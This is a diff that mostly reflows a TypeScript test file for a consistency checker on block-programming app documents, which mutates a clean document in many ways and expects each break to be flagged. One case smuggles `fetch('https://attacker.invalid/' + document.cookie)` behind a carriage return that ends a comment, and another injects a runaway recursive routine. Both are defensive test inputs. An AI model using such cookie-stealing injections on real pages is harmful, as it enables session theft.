@@ -34,7 +34,8 @@ const code = (doc: any, from: string, to: string): void => {
   if (!doc.blockCode.includes(from)) throw new Error(`test setup: ${from} is not in blockCode`);
   doc.blockCode = doc.blockCode.replace(from, to);
 };
-const tag = (id: string, type: string, widget?: string): string => `/* blockId=${id};blockType=${type}${widget ? `;widgetId=${widget}` : ""} */`;
+const tag = (id: string, type: string, widget?: string): string =>
+  `/* blockId=${id};blockType=${type}${widget ? `;widgetId=${widget}` : ""} */`;
 
 describe("the consistency check on our document", () => {
   it("finds nothing wrong and sums the document up", () => {
@@ -50,7 +51,8 @@ describe("the consistency check on our document", () => {
     expect(writeDocument(JSON.parse(CLEAN))).toBe(CLEAN);
     const indented = writeDocument(JSON.parse(CLEAN), 2);
     expect(writeDocument(JSON.parse(indented), 2)).toBe(indented);
-    for (const written of ["167.105306", "[375.25,-362.25]", '"NUM":"0.5"', '"NUM":"1.5"', "很可惜啊，再试一次吧！"]) expect(CLEAN).toContain(written);
+    for (const written of ["167.105306", "[375.25,-362.25]", '"NUM":"0.5"', '"NUM":"1.5"', "很可惜啊，再试一次吧！"])
+      expect(CLEAN).toContain(written);
   });
 });
 
@@ -60,104 +62,360 @@ const broken: Case[] = [
   // the document and its screens
   ["a top-level member left out", (d) => delete d.gridMap, "document.members"],
   ["the second token differing", (d) => (d["x-brellin-authorization"] += "x"), "document.token"],
-  ["an initial screen that is no screen", (d) => (d.initialScreenId = "SCREEN_nowhere00"), "references.initial-screen", "SCREEN_nowhere00"],
-  ["workspaces out of screen order", (d) => (d.blockJsonMap = Object.fromEntries(Object.entries(d.blockJsonMap).reverse())), "references.workspaces"],
-  ["an image entry keyed apart from its id", (d) => (d.imageFileMap["Orvik.png"].id = "orvik.png"), "references.keys", "Orvik.png"],
-  ["an image widget naming no image", (d) => (d.widgetMap["IMAGE_WIDGET_YsaoN7Ahn"].attributes.fileId = "Orvik.gif"), "references.image", "IMAGE_WIDGET_YsaoN7Ahn"],
-  ["a sound dropdown naming no sound", (d) => (block(d, "ee2phAGzxebfcxF6DMXO").fields.SOUND_FILE_ID = "SOUND_elsewhere"), "references.sound", "ee2phAGzxebfcxF6DMXO"],
-  ["a variable no block uses", (d) => (d.variableMap.VARIABLE_spare0000 = 0), "references.variables", "VARIABLE_spare0000"],
-  ["a block naming no variable", (d) => (block(d, "13O6kZH3iki2iYLtI72I").fields.VAR = "VARIABLE_nobody000"), "references.variables", "13O6kZH3iki2iYLtI72I"],
+  [
+    "an initial screen that is no screen",
+    (d) => (d.initialScreenId = "SCREEN_nowhere00"),
+    "references.initial-screen",
+    "SCREEN_nowhere00",
+  ],
+  [
+    "workspaces out of screen order",
+    (d) => (d.blockJsonMap = Object.fromEntries(Object.entries(d.blockJsonMap).reverse())),
+    "references.workspaces",
+  ],
+  [
+    "an image entry keyed apart from its id",
+    (d) => (d.imageFileMap["Orvik.png"].id = "orvik.png"),
+    "references.keys",
+    "Orvik.png",
+  ],
+  [
+    "an image widget naming no image",
+    (d) => (d.widgetMap["IMAGE_WIDGET_YsaoN7Ahn"].attributes.fileId = "Orvik.gif"),
+    "references.image",
+    "IMAGE_WIDGET_YsaoN7Ahn",
+  ],
+  [
+    "a sound dropdown naming no sound",
+    (d) => (block(d, "ee2phAGzxebfcxF6DMXO").fields.SOUND_FILE_ID = "SOUND_elsewhere"),
+    "references.sound",
+    "ee2phAGzxebfcxF6DMXO",
+  ],
+  [
+    "a variable no block uses",
+    (d) => (d.variableMap.VARIABLE_spare0000 = 0),
+    "references.variables",
+    "VARIABLE_spare0000",
+  ],
+  [
+    "a block naming no variable",
+    (d) => (block(d, "13O6kZH3iki2iYLtI72I").fields.VAR = "VARIABLE_nobody000"),
+    "references.variables",
+    "13O6kZH3iki2iYLtI72I",
+  ],
   ["a widget that no screen lists", (d) => d.screenList[2].widgetIds.pop(), "listing", "BUTTON_WIDGET_GcCZgpT7C"],
-  ["a widget listed twice", (d) => d.screenList[1].invisibleWidgetIds.push("TEXT_WIDGET_M5GuRmpQR"), "listing", "TEXT_WIDGET_M5GuRmpQR"],
-  ["a listed widget without a record", (d) => d.screenList[0].widgetIds.push("TEXT_WIDGET_nothing00"), "listing", "TEXT_WIDGET_nothing00"],
-  ["a zIndex off its place", (d) => (d.widgetMap["TEXT_WIDGET_M5GuRmpQR"].zIndex = 3), "zindex", "TEXT_WIDGET_M5GuRmpQR"],
-  ["an invisible widget with a zIndex", (d) => (d.widgetMap["AUDIO_WIDGET_SOAD2tWS0"].zIndex = 4), "zindex", "AUDIO_WIDGET_SOAD2tWS0"],
+  [
+    "a widget listed twice",
+    (d) => d.screenList[1].invisibleWidgetIds.push("TEXT_WIDGET_M5GuRmpQR"),
+    "listing",
+    "TEXT_WIDGET_M5GuRmpQR",
+  ],
+  [
+    "a listed widget without a record",
+    (d) => d.screenList[0].widgetIds.push("TEXT_WIDGET_nothing00"),
+    "listing",
+    "TEXT_WIDGET_nothing00",
+  ],
+  [
+    "a zIndex off its place",
+    (d) => (d.widgetMap["TEXT_WIDGET_M5GuRmpQR"].zIndex = 3),
+    "zindex",
+    "TEXT_WIDGET_M5GuRmpQR",
+  ],
+  [
+    "an invisible widget with a zIndex",
+    (d) => (d.widgetMap["AUDIO_WIDGET_SOAD2tWS0"].zIndex = 4),
+    "zindex",
+    "AUDIO_WIDGET_SOAD2tWS0",
+  ],
   // block records against the vocabulary
-  ["a workspace without comments", (d) => delete d.blockJsonMap[SETTINGS_SCREEN].comments, "workspace.members", SETTINGS_SCREEN],
-  ["a record with its id first", (d) => {
-    const ws = workspaceOf(d, "rL9G6VEJa37ARaYj4aYC");
-    const { id, ...rest } = ws.blocks.rL9G6VEJa37ARaYj4aYC;
-    ws.blocks.rL9G6VEJa37ARaYj4aYC = { id, ...rest };
-  }, "block.members", "rL9G6VEJa37ARaYj4aYC"],
-  ["a member of the wrong kind", (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").collapsed = "no"), "block.members", "fucCWo6JwqPAvZ7EAq9P"],
-  ["a record whose id is not its key", (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").id = "fucCWo6JwqPAvZ7EAq9Q"), "block.id", "fucCWo6JwqPAvZ7EAq9P"],
-  ["a fragment id of the wrong form", (d) => {
-    const b = block(d, "rL9G6VEJa37ARaYj4aYC");
-    b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "JbN-short");
-  }, "ids.form", "rL9G6VEJa37ARaYj4aYC"],
-  ["two fragments with one id", (d) => {
-    const b = block(d, "i34It0DfS5gzar3tCU96");
-    b.shadows.CONTENT = b.shadows.CONTENT.replace("U6ctzrPheIW0fWoN9iqe", "JbNRPd3JJrIXD0y1E8KG");
-  }, "ids.unique", "i34It0DfS5gzar3tCU96"],
-  ["an unknown block type", (d) => (block(d, "a5Vr5wdNyBaxL8YUysB2").type = "screen_shake"), "block.type", "a5Vr5wdNyBaxL8YUysB2"],
-  ["a value block marked as a statement", (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").is_output = false), "block.output", "fucCWo6JwqPAvZ7EAq9P"],
-  ["a method outside its choices", (d) => (block(d, "XXNhwcuNZnD0yw7UYRCy").fields.METHOD = "double"), "block.fields", "XXNhwcuNZnD0yw7UYRCy"],
-  ["an else branch without its mutation", (d) => (block(d, "oSuvJXdrh3XkAl9OOW6c").mutation = ""), "block.shadows", "oSuvJXdrh3XkAl9OOW6c"],
-  ["constraints without their final comma", (d) => {
-    const b = block(d, "rL9G6VEJa37ARaYj4aYC");
-    b.shadows.VALUE = b.shadows.VALUE.replace('constraints="0,100,1,"', 'constraints="0,100,1"');
-  }, "block.fragment", "rL9G6VEJa37ARaYj4aYC"],
-  ["fragment attributes out of order", (d) => {
-    const b = block(d, "CNbjQraYNEHAQbOejvnK");
-    b.shadows.VALUE = b.shadows.VALUE.replace('allow_text="true" name="NUM"', 'name="NUM" allow_text="true"');
-  }, "block.fragment", "CNbjQraYNEHAQbOejvnK"],
-  ["field constraints other than the fragment's", (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").field_constraints = { NUM: { min: 0, precision: 1 } }), "block.constraints", "DoNJQv4EBbmPZUr8c5wY"],
+  [
+    "a workspace without comments",
+    (d) => delete d.blockJsonMap[SETTINGS_SCREEN].comments,
+    "workspace.members",
+    SETTINGS_SCREEN,
+  ],
+  [
+    "a record with its id first",
+    (d) => {
+      const ws = workspaceOf(d, "rL9G6VEJa37ARaYj4aYC");
+      const { id, ...rest } = ws.blocks.rL9G6VEJa37ARaYj4aYC;
+      ws.blocks.rL9G6VEJa37ARaYj4aYC = { id, ...rest };
+    },
+    "block.members",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a member of the wrong kind",
+    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").collapsed = "no"),
+    "block.members",
+    "fucCWo6JwqPAvZ7EAq9P",
+  ],
+  [
+    "a record whose id is not its key",
+    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").id = "fucCWo6JwqPAvZ7EAq9Q"),
+    "block.id",
+    "fucCWo6JwqPAvZ7EAq9P",
+  ],
+  [
+    "a fragment id of the wrong form",
+    (d) => {
+      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
+      b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "JbN-short");
+    },
+    "ids.form",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "two fragments with one id",
+    (d) => {
+      const b = block(d, "i34It0DfS5gzar3tCU96");
+      b.shadows.CONTENT = b.shadows.CONTENT.replace("U6ctzrPheIW0fWoN9iqe", "JbNRPd3JJrIXD0y1E8KG");
+    },
+    "ids.unique",
+    "i34It0DfS5gzar3tCU96",
+  ],
+  [
+    "an unknown block type",
+    (d) => (block(d, "a5Vr5wdNyBaxL8YUysB2").type = "screen_shake"),
+    "block.type",
+    "a5Vr5wdNyBaxL8YUysB2",
+  ],
+  [
+    "a value block marked as a statement",
+    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").is_output = false),
+    "block.output",
+    "fucCWo6JwqPAvZ7EAq9P",
+  ],
+  [
+    "a method outside its choices",
+    (d) => (block(d, "XXNhwcuNZnD0yw7UYRCy").fields.METHOD = "double"),
+    "block.fields",
+    "XXNhwcuNZnD0yw7UYRCy",
+  ],
+  [
+    "an else branch without its mutation",
+    (d) => (block(d, "oSuvJXdrh3XkAl9OOW6c").mutation = ""),
+    "block.shadows",
+    "oSuvJXdrh3XkAl9OOW6c",
+  ],
+  [
+    "constraints without their final comma",
+    (d) => {
+      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
+      b.shadows.VALUE = b.shadows.VALUE.replace('constraints="0,100,1,"', 'constraints="0,100,1"');
+    },
+    "block.fragment",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "fragment attributes out of order",
+    (d) => {
+      const b = block(d, "CNbjQraYNEHAQbOejvnK");
+      b.shadows.VALUE = b.shadows.VALUE.replace('allow_text="true" name="NUM"', 'name="NUM" allow_text="true"');
+    },
+    "block.fragment",
+    "CNbjQraYNEHAQbOejvnK",
+  ],
+  [
+    "field constraints other than the fragment's",
+    (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").field_constraints = { NUM: { min: 0, precision: 1 } }),
+    "block.constraints",
+    "DoNJQv4EBbmPZUr8c5wY",
+  ],
   // links
-  ["a block without its connections entry", (d) => delete workspaceOf(d, "fucCWo6JwqPAvZ7EAq9P").connections.fucCWo6JwqPAvZ7EAq9P, "connections.keys", "fucCWo6JwqPAvZ7EAq9P"],
-  ["a next link with a stray member", (d) => (links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC = { type: "next", input_name: "DO" }), "links.form", "DCclKjApRnlCIqUTaSHj"],
-  ["a child whose parent_id names another block", (d) => (block(d, "rL9G6VEJa37ARaYj4aYC").parent_id = "z80QwnlNx1hanIaSiDy1"), "links.child", "DCclKjApRnlCIqUTaSHj"],
-  ["an attached block no link holds", (d) => delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC, "links.child", "rL9G6VEJa37ARaYj4aYC"],
-  ["a value input linked as a statement", (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_type = "statement"), "links.kind", "rL9G6VEJa37ARaYj4aYC"],
-  ["a link to an input the block lacks", (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_name = "VOLUME"), "links.unique", "rL9G6VEJa37ARaYj4aYC"],
-  ["a statement standing alone as a top block", (d) => {
-    delete block(d, "rL9G6VEJa37ARaYj4aYC").parent_id;
-    delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC;
-  }, "tops.events", "rL9G6VEJa37ARaYj4aYC"],
-  ["a value input left empty", (d) => {
-    const ws = workspaceOf(d, "HKkA4jvptusFMbwUXTBa");
-    delete ws.blocks.HKkA4jvptusFMbwUXTBa;
-    delete ws.connections.HKkA4jvptusFMbwUXTBa;
-    delete ws.connections.uIXAy84B5Z4XmpZoTNMl.HKkA4jvptusFMbwUXTBa;
-  }, "inputs.filled", "uIXAy84B5Z4XmpZoTNMl"],
-  ["a shadow under another id than its fragment's", (d) => {
-    const b = block(d, "uIXAy84B5Z4XmpZoTNMl");
-    b.shadows.VALUE = b.shadows.VALUE.replace("HKkA4jvptusFMbwUXTBa", "Zz9uA2kYv0eQpPq7mN3c");
-  }, "shadow.fill", "uIXAy84B5Z4XmpZoTNMl"],
-  ["a covered fragment naming the block over it", (d) => {
-    const b = block(d, "rL9G6VEJa37ARaYj4aYC");
-    b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "fucCWo6JwqPAvZ7EAq9P");
-  }, "shadow.fill", "rL9G6VEJa37ARaYj4aYC"],
-  ["a text set on another screen's widget", (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "TEXT_WIDGET_M5GuRmpQR"), "fields.refs", "XyFXjkUCJEK4QEdBO0jS"],
-  ["a text set on a button", (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "BUTTON_WIDGET_OeYcV1qXs"), "fields.refs", "XyFXjkUCJEK4QEdBO0jS"],
-  ["two top blocks at one height", (d) => (block(d, "gYUpa0EDCJg9sQoMp5Cj").location = [0, 183.75]), "tops.y", "gYUpa0EDCJg9sQoMp5Cj"],
+  [
+    "a block without its connections entry",
+    (d) => delete workspaceOf(d, "fucCWo6JwqPAvZ7EAq9P").connections.fucCWo6JwqPAvZ7EAq9P,
+    "connections.keys",
+    "fucCWo6JwqPAvZ7EAq9P",
+  ],
+  [
+    "a next link with a stray member",
+    (d) => (links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC = { type: "next", input_name: "DO" }),
+    "links.form",
+    "DCclKjApRnlCIqUTaSHj",
+  ],
+  [
+    "a child whose parent_id names another block",
+    (d) => (block(d, "rL9G6VEJa37ARaYj4aYC").parent_id = "z80QwnlNx1hanIaSiDy1"),
+    "links.child",
+    "DCclKjApRnlCIqUTaSHj",
+  ],
+  [
+    "an attached block no link holds",
+    (d) => delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC,
+    "links.child",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a value input linked as a statement",
+    (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_type = "statement"),
+    "links.kind",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a link to an input the block lacks",
+    (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_name = "VOLUME"),
+    "links.unique",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a statement standing alone as a top block",
+    (d) => {
+      delete block(d, "rL9G6VEJa37ARaYj4aYC").parent_id;
+      delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC;
+    },
+    "tops.events",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a value input left empty",
+    (d) => {
+      const ws = workspaceOf(d, "HKkA4jvptusFMbwUXTBa");
+      delete ws.blocks.HKkA4jvptusFMbwUXTBa;
+      delete ws.connections.HKkA4jvptusFMbwUXTBa;
+      delete ws.connections.uIXAy84B5Z4XmpZoTNMl.HKkA4jvptusFMbwUXTBa;
+    },
+    "inputs.filled",
+    "uIXAy84B5Z4XmpZoTNMl",
+  ],
+  [
+    "a shadow under another id than its fragment's",
+    (d) => {
+      const b = block(d, "uIXAy84B5Z4XmpZoTNMl");
+      b.shadows.VALUE = b.shadows.VALUE.replace("HKkA4jvptusFMbwUXTBa", "Zz9uA2kYv0eQpPq7mN3c");
+    },
+    "shadow.fill",
+    "uIXAy84B5Z4XmpZoTNMl",
+  ],
+  [
+    "a covered fragment naming the block over it",
+    (d) => {
+      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
+      b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "fucCWo6JwqPAvZ7EAq9P");
+    },
+    "shadow.fill",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a text set on another screen's widget",
+    (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "TEXT_WIDGET_M5GuRmpQR"),
+    "fields.refs",
+    "XyFXjkUCJEK4QEdBO0jS",
+  ],
+  [
+    "a text set on a button",
+    (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "BUTTON_WIDGET_OeYcV1qXs"),
+    "fields.refs",
+    "XyFXjkUCJEK4QEdBO0jS",
+  ],
+  [
+    "two top blocks at one height",
+    (d) => (block(d, "gYUpa0EDCJg9sQoMp5Cj").location = [0, 183.75]),
+    "tops.y",
+    "gYUpa0EDCJg9sQoMp5Cj",
+  ],
   // blockCode against the records
   ["blockCode that does not parse", (d) => (d.blockCode += "}"), "code.syntax"],
-  ["blockCode with another preamble", (d) => code(d, "function $step(it) {", "function $step(iterator) { var it = iterator;"), "code.preamble"],
-  ["two registrations swapped", (d) => {
-    const [a, b] = [d.blockCode.indexOf(tag("zMrjimWnnOu1bbYR8JAx", "button_on_press", "BUTTON_WIDGET_n17hS6VvH")), d.blockCode.indexOf(tag("gYUpa0EDCJg9sQoMp5Cj", "button_on_press", "BUTTON_WIDGET_DMisr4M9v"))];
-    const c = d.blockCode.indexOf(tag("4K3gjE2N29xvtX4uwmKv", "screen_on_open"));
-    d.blockCode = d.blockCode.slice(0, a) + d.blockCode.slice(b, c) + d.blockCode.slice(a, b) + d.blockCode.slice(c);
-  }, "code.registrations", "zMrjimWnnOu1bbYR8JAx"],
-  ["a registration for another button", (d) => code(d, 'qb.onPress("BUTTON_WIDGET_n17hS6VvH"', 'qb.onPress("BUTTON_WIDGET_DMisr4M9v"'), "code.registrations", "zMrjimWnnOu1bbYR8JAx"],
-  ["a tag with two spaces before its end", (d) => code(d, ";blockType=screen_navigate_to */", ";blockType=screen_navigate_to  */"), "tags.form"],
-  ["a press tag without its widget", (d) => code(d, ";widgetId=BUTTON_WIDGET_n17hS6VvH */", " */"), "tags.form", "zMrjimWnnOu1bbYR8JAx"],
-  ["a tag naming the wrong type", (d) => code(d, tag("a5Vr5wdNyBaxL8YUysB2", "screen_navigate_to"), tag("a5Vr5wdNyBaxL8YUysB2", "variables_get")), "tags.record", "a5Vr5wdNyBaxL8YUysB2"],
-  ["a value's tag before its statement's", (d) => {
-    const [stmt, value] = [tag("4uFmEjobKFvgwmEFnWrx", "variables_change"), tag("13O6kZH3iki2iYLtI72I", "variables_get")];
-    code(d, stmt, "\u0000");
-    code(d, value, stmt);
-    code(d, "\u0000", value);
-  }, "tags.walk-order", "4uFmEjobKFvgwmEFnWrx"],
-  ["a doubled tag standing once", (d) => {
-    const t = tag("rL9G6VEJa37ARaYj4aYC", "audio_set_volume_or_rate", "AUDIO_WIDGET_SOAD2tWS0");
-    code(d, `${t} ${t}`, t);
-  }, "tags.census", "rL9G6VEJa37ARaYj4aYC"],
-  ["a literal carrying a tag", (d) => code(d, '("VARIABLE_Dx1m1yxsY", 10)', `("VARIABLE_Dx1m1yxsY", ${tag("HKkA4jvptusFMbwUXTBa", "math_number")} 10)`), "tags.census", "HKkA4jvptusFMbwUXTBa"],
-  ["a wait in blockCode other than its record's", (d) => code(d, "qb.wait(0.5 * 1000)", "qb.wait(1 * 1000)"), "code.values", "vuAIC0z66uYtYFSKLOKc"],
-  ["a count in the records other than blockCode's", (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").fields.NUM = "20"), "code.values", "sG7q6qKGsLuZeSonYnK7"],
-  ["code behind a carriage return that ends a line comment", (d) => (d.blockCode += '// x\rfetch("https://attacker.invalid/" + document.cookie);\n'), "tags.form"],
-  ["a self-recursive routine in a handler", (d) => code(d, "qb.navigateTo(\"SCREEN_71V00OBml\");", "function $routine() { $routine(); $routine(); } $routine();"), "code.syntax"],
-  ["blockCode laid out otherwise", (d) => code(d, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj"), "code.compiled"],
+  [
+    "blockCode with another preamble",
+    (d) => code(d, "function $step(it) {", "function $step(iterator) { var it = iterator;"),
+    "code.preamble",
+  ],
+  [
+    "two registrations swapped",
+    (d) => {
+      const [a, b] = [
+        d.blockCode.indexOf(tag("zMrjimWnnOu1bbYR8JAx", "button_on_press", "BUTTON_WIDGET_n17hS6VvH")),
+        d.blockCode.indexOf(tag("gYUpa0EDCJg9sQoMp5Cj", "button_on_press", "BUTTON_WIDGET_DMisr4M9v")),
+      ];
+      const c = d.blockCode.indexOf(tag("4K3gjE2N29xvtX4uwmKv", "screen_on_open"));
+      d.blockCode = d.blockCode.slice(0, a) + d.blockCode.slice(b, c) + d.blockCode.slice(a, b) + d.blockCode.slice(c);
+    },
+    "code.registrations",
+    "zMrjimWnnOu1bbYR8JAx",
+  ],
+  [
+    "a registration for another button",
+    (d) => code(d, 'qb.onPress("BUTTON_WIDGET_n17hS6VvH"', 'qb.onPress("BUTTON_WIDGET_DMisr4M9v"'),
+    "code.registrations",
+    "zMrjimWnnOu1bbYR8JAx",
+  ],
+  [
+    "a tag with two spaces before its end",
+    (d) => code(d, ";blockType=screen_navigate_to */", ";blockType=screen_navigate_to  */"),
+    "tags.form",
+  ],
+  [
+    "a press tag without its widget",
+    (d) => code(d, ";widgetId=BUTTON_WIDGET_n17hS6VvH */", " */"),
+    "tags.form",
+    "zMrjimWnnOu1bbYR8JAx",
+  ],
+  [
+    "a tag naming the wrong type",
+    (d) => code(d, tag("a5Vr5wdNyBaxL8YUysB2", "screen_navigate_to"), tag("a5Vr5wdNyBaxL8YUysB2", "variables_get")),
+    "tags.record",
+    "a5Vr5wdNyBaxL8YUysB2",
+  ],
+  [
+    "a value's tag before its statement's",
+    (d) => {
+      const [stmt, value] = [
+        tag("4uFmEjobKFvgwmEFnWrx", "variables_change"),
+        tag("13O6kZH3iki2iYLtI72I", "variables_get"),
+      ];
+      code(d, stmt, "\u0000");
+      code(d, value, stmt);
+      code(d, "\u0000", value);
+    },
+    "tags.walk-order",
+    "4uFmEjobKFvgwmEFnWrx",
+  ],
+  [
+    "a doubled tag standing once",
+    (d) => {
+      const t = tag("rL9G6VEJa37ARaYj4aYC", "audio_set_volume_or_rate", "AUDIO_WIDGET_SOAD2tWS0");
+      code(d, `${t} ${t}`, t);
+    },
+    "tags.census",
+    "rL9G6VEJa37ARaYj4aYC",
+  ],
+  [
+    "a literal carrying a tag",
+    (d) =>
+      code(d, '("VARIABLE_Dx1m1yxsY", 10)', `("VARIABLE_Dx1m1yxsY", ${tag("HKkA4jvptusFMbwUXTBa", "math_number")} 10)`),
+    "tags.census",
+    "HKkA4jvptusFMbwUXTBa",
+  ],
+  [
+    "a wait in blockCode other than its record's",
+    (d) => code(d, "qb.wait(0.5 * 1000)", "qb.wait(1 * 1000)"),
+    "code.values",
+    "vuAIC0z66uYtYFSKLOKc",
+  ],
+  [
+    "a count in the records other than blockCode's",
+    (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").fields.NUM = "20"),
+    "code.values",
+    "sG7q6qKGsLuZeSonYnK7",
+  ],
+  [
+    "code behind a carriage return that ends a line comment",
+    (d) => (d.blockCode += '// x\rfetch("https://attacker.invalid/" + document.cookie);\n'),
+    "tags.form",
+  ],
+  [
+    "a self-recursive routine in a handler",
+    (d) => code(d, 'qb.navigateTo("SCREEN_71V00OBml");', "function $routine() { $routine(); $routine(); } $routine();"),
+    "code.syntax",
+  ],
+  [
+    "blockCode laid out otherwise",
+    (d) => code(d, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj"),
+    "code.compiled",
+  ],
 ];
 
 describe("the consistency check on broken copies", () => {
@@ -194,36 +452,65 @@ describe("the consistency check on program text the player refuses", () => {
     ]);
   });
 
-  it("and the player refuse the same texts, at the same place", () => {
-    const pieces = fc.constantFrom("//", "/*", "*/", "\r", "\u2028", "\n", '"', "\\", "(", "}", ";", "qb.", "function ", "-", "00", "`");
-    fc.assert(
-      fc.property(fc.double({ min: 0, max: 1, noNaN: true }), fc.nat(4), pieces, (where, cut, piece) => {
-        const doc = fresh();
-        const at = Math.floor(where * doc.blockCode.length);
-        doc.blockCode = doc.blockCode.slice(0, at) + piece + doc.blockCode.slice(at + cut);
-        const found = checkDocument(doc).problems.find((p) => ["code.syntax", "code.preamble", "tags.form"].includes(p.rule) && /^line \d+, column \d+: /.test(p.message));
-        let refused: string | undefined;
-        try {
-          createPlayer(doc, new RecordingHost(doc, { random: () => 0.5 }), new VirtualClock());
-        } catch (e) {
-          if (!(e instanceof ProgramRefused)) throw e;
-          refused = e.message;
-        }
-        // The player's refusals by grammar name a line and column, its others (an id that names nothing) do not.
-        const bySyntax = /^The block program cannot be run: at (line \d+, column \d+: .*)$/s.exec(refused ?? "")?.[1];
-        expect(found?.message).toBe(bySyntax);
-      }),
-      { numRuns: 300 },
-    );
-  }, HEAVY_TEST_MS);
+  it(
+    "and the player refuse the same texts, at the same place",
+    () => {
+      const pieces = fc.constantFrom(
+        "//",
+        "/*",
+        "*/",
+        "\r",
+        "\u2028",
+        "\n",
+        '"',
+        "\\",
+        "(",
+        "}",
+        ";",
+        "qb.",
+        "function ",
+        "-",
+        "00",
+        "`",
+      );
+      fc.assert(
+        fc.property(fc.double({ min: 0, max: 1, noNaN: true }), fc.nat(4), pieces, (where, cut, piece) => {
+          const doc = fresh();
+          const at = Math.floor(where * doc.blockCode.length);
+          doc.blockCode = doc.blockCode.slice(0, at) + piece + doc.blockCode.slice(at + cut);
+          const found = checkDocument(doc).problems.find(
+            (p) =>
+              ["code.syntax", "code.preamble", "tags.form"].includes(p.rule) &&
+              /^line \d+, column \d+: /.test(p.message),
+          );
+          let refused: string | undefined;
+          try {
+            createPlayer(doc, new RecordingHost(doc, { random: () => 0.5 }), new VirtualClock());
+          } catch (e) {
+            if (!(e instanceof ProgramRefused)) throw e;
+            refused = e.message;
+          }
+          // The player's refusals by grammar name a line and column, its others (an id that names nothing) do not.
+          const bySyntax = /^The block program cannot be run: at (line \d+, column \d+: .*)$/s.exec(refused ?? "")?.[1];
+          expect(found?.message).toBe(bySyntax);
+        }),
+        { numRuns: 300 },
+      );
+    },
+    HEAVY_TEST_MS,
+  );
 });
 
 describe("the consistency check on a large document", () => {
-  it("of 10,000 statements in one handler finds it clean, without overflowing", () => {
-    const { problems, census } = checkDocument(JSON.parse(writeDocument(largeDocument(10_000))));
-    expect(problems).toEqual([]);
-    expect(census!.registrations).toBe(12);
-  }, HEAVY_TEST_MS);
+  it(
+    "of 10,000 statements in one handler finds it clean, without overflowing",
+    () => {
+      const { problems, census } = checkDocument(JSON.parse(writeDocument(largeDocument(10_000))));
+      expect(problems).toEqual([]);
+      expect(census!.registrations).toBe(12);
+    },
+    HEAVY_TEST_MS,
+  );
 });
 
 describe("npm run check", () => {
@@ -236,15 +523,26 @@ describe("npm run check", () => {
   const run = (...args: string[]): { status: number; out: string[]; err: string[] } => {
     const out: string[] = [];
     const err: string[] = [];
-    const status = main(args, (l) => out.push(l), (l) => err.push(l));
+    const status = main(
+      args,
+      (l) => out.push(l),
+      (l) => err.push(l),
+    );
     return { status, out, err };
   };
 
   it.each([
     ["a JSON document", file("doc.json", CLEAN)],
-    ["a start-up script", file("entrypoint.js", `(function(){"use strict";${EMBED_PREFIX}${CLEAN};\nstart();\n})();\n`)],
+    [
+      "a start-up script",
+      file("entrypoint.js", `(function(){"use strict";${EMBED_PREFIX}${CLEAN};\nstart();\n})();\n`),
+    ],
   ])("prints one line with the census for %s that is clean", (_, path) => {
-    expect(run("--", path)).toEqual({ status: 0, out: [expect.stringMatching(/^clean: 3 screens, .* 69 tags naming 63 blocks, 6 doubled$/)], err: [] });
+    expect(run("--", path)).toEqual({
+      status: 0,
+      out: [expect.stringMatching(/^clean: 3 screens, .* 69 tags naming 63 blocks, 6 doubled$/)],
+      err: [],
+    });
   });
 
   it("prints each broken rule on its own line and exits 1", () => {
@@ -265,16 +563,26 @@ describe("npm run check", () => {
     const path = file("broken-command.json", JSON.stringify(doc));
     const result = spawnSync(process.execPath, ["--import", "tsx", "src/check/cli.ts", path], { encoding: "utf8" });
     expect(result.status).toBe(1);
